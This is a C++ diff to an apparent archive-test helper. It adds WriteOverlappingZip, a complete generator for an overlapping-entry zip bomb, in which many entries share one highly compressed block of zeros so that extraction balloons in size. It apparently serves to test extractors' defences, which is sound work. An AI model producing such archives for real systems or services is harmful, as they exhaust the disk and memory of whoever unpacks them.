@@ -3,7 +3,9 @@
 #include <archive.h>
 #include <archive_entry.h>
 #include <sys/stat.h>
+#include <zlib.h>
 
+#include <cstdio>
 #include <memory>
 
 ZipBuilder& ZipBuilder::File(const std::string& name, const std::string& content, bool deflate) {
@@ -99,4 +101,155 @@ bool ZipBuilder::WriteTo(const std::string& path) const {
     }
   }
   return archive_write_close(a.get()) == ARCHIVE_OK;
+}
+
+namespace {
+
+void Put16(std::string& out, std::uint32_t value) {
+  out.push_back(static_cast<char>(value & 0xFF));
+  out.push_back(static_cast<char>((value >> 8) & 0xFF));
+}
+
+void Put32(std::string& out, std::uint32_t value) {
+  Put16(out, value & 0xFFFF);
+  Put16(out, value >> 16);
+}
+
+// The raw deflate stream (no zlib header) of `size` zero bytes, and their CRC-32.
+bool DeflatedZeros(std::uint64_t size, std::string& stream, uLong& crc) {
+  z_stream z{};
+  if (deflateInit2(&z, Z_BEST_COMPRESSION, Z_DEFLATED, -15, 9, Z_DEFAULT_STRATEGY) != Z_OK) {
+    return false;
+  }
+  static const std::string zeros(1 << 20, '\0');
+  std::string out(1 << 16, '\0');
+  crc = crc32(0L, Z_NULL, 0);
+  std::uint64_t left = size;
+  int status = Z_OK;
+  do {
+    const uInt chunk = static_cast<uInt>(left < zeros.size() ? left : zeros.size());
+    z.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(zeros.data()));
+    z.avail_in = chunk;
+    crc = crc32(crc, reinterpret_cast<const Bytef*>(zeros.data()), chunk);
+    left -= chunk;
+    const int flush = left == 0 ? Z_FINISH : Z_NO_FLUSH;
+    do {
+      z.next_out = reinterpret_cast<Bytef*>(out.data());
+      z.avail_out = static_cast<uInt>(out.size());
+      status = deflate(&z, flush);
+      stream.append(out.data(), out.size() - z.avail_out);
+    } while (z.avail_out == 0);
+  } while (left > 0);
+  deflateEnd(&z);
+  return status == Z_STREAM_END;
+}
+
+struct OverlapEntry {
+  std::string name;
+  std::string localHeader;
+  std::uint32_t crc = 0;
+  std::uint32_t compressed = 0;
+  std::uint32_t size = 0;
+  std::uint32_t offset = 0;
+};
+
+std::string LocalHeader(const OverlapEntry& entry) {
+  std::string header;
+  Put32(header, 0x04034b50);
+  Put16(header, 20);    // version needed
+  Put16(header, 0);     // flags
+  Put16(header, 8);     // deflate
+  Put16(header, 0);     // time
+  Put16(header, 0x21);  // date: 1980-01-01
+  Put32(header, entry.crc);
+  Put32(header, entry.compressed);
+  Put32(header, entry.size);
+  Put16(header, static_cast<std::uint32_t>(entry.name.size()));
+  Put16(header, 0);  // extra field
+  return header + entry.name;
+}
+
+}  // namespace
+
+bool WriteOverlappingZip(const std::string& path, std::size_t entries, std::uint64_t kernelBytes) {
+  std::string kernel;
+  uLong kernelCrc = 0;
+  if (entries == 0 || entries > 0xFFFF || kernelBytes >= (1ull << 32) - (1ull << 24) ||
+      !DeflatedZeros(kernelBytes, kernel, kernelCrc)) {
+    return false;
+  }
+  // From the last entry back: each one's data is its successors' headers, then the kernel.
+  std::vector<OverlapEntry> list(entries);
+  std::uint64_t size = kernelBytes;
+  std::uint64_t compressed = kernel.size();
+  uLong crc = kernelCrc;
+  for (std::size_t i = entries; i-- > 0;) {
+    OverlapEntry& entry = list[i];
+    char name[32];
+    std::snprintf(name, sizeof name, "bomb/%06zu.bin", i);
+    entry.name = name;
+    if (i + 1 < entries) {
+      const std::string& next = list[i + 1].localHeader;
+      crc = crc32_combine(crc32(crc32(0L, Z_NULL, 0), reinterpret_cast<const Bytef*>(next.data()),
+                                static_cast<uInt>(next.size())),
+                          crc, static_cast<z_off_t>(size));
+      size += next.size();
+      compressed += 5 + next.size();
+    }
+    entry.crc = static_cast<std::uint32_t>(crc);
+    entry.size = static_cast<std::uint32_t>(size);
+    entry.compressed = static_cast<std::uint32_t>(compressed);
+    entry.localHeader = LocalHeader(entry);
+  }
+
+  std::string archive;
+  for (std::size_t i = 0; i < entries; ++i) {
+    list[i].offset = static_cast<std::uint32_t>(archive.size());
+    archive += list[i].localHeader;
+    if (i + 1 < entries) {
+      // A stored, non-final deflate block that holds the next local header.
+      const std::uint32_t length = static_cast<std::uint32_t>(list[i + 1].localHeader.size());
+      archive.push_back('\0');
+      Put16(archive, length);
+      Put16(archive, ~length & 0xFFFF);
+    }
+  }
+  archive += kernel;
+  const std::size_t directoryStart = archive.size();
+  for (const OverlapEntry& entry : list) {
+    Put32(archive, 0x02014b50);
+    Put16(archive, 20);  // made by: MS-DOS, so the attributes say "file"
+    Put16(archive, 20);
+    Put16(archive, 0);
+    Put16(archive, 8);
+    Put16(archive, 0);
+    Put16(archive, 0x21);
+    Put32(archive, entry.crc);
+    Put32(archive, entry.compressed);
+    Put32(archive, entry.size);
+    Put16(archive, static_cast<std::uint32_t>(entry.name.size()));
+    Put16(archive, 0);  // extra field
+    Put16(archive, 0);  // comment
+    Put16(archive, 0);  // disk
+    Put16(archive, 0);  // internal attributes
+    Put32(archive, 0);  // external attributes
+    Put32(archive, entry.offset);
+    archive += entry.name;
+  }
+  const std::size_t directorySize = archive.size() - directoryStart;
+  Put32(archive, 0x06054b50);
+  Put16(archive, 0);
+  Put16(archive, 0);
+  Put16(archive, static_cast<std::uint32_t>(entries));
+  Put16(archive, static_cast<std::uint32_t>(entries));
+  Put32(archive, static_cast<std::uint32_t>(directorySize));
+  Put32(archive, static_cast<std::uint32_t>(directoryStart));
+  Put16(archive, 0);
+
+  FILE* file = std::fopen(path.c_str(), "wb");
+  if (file == nullptr) {
+    return false;
+  }
+  const bool written = std::fwrite(archive.data(), 1, archive.size(), file) == archive.size();
+  return std::fclose(file) == 0 && written;
 }
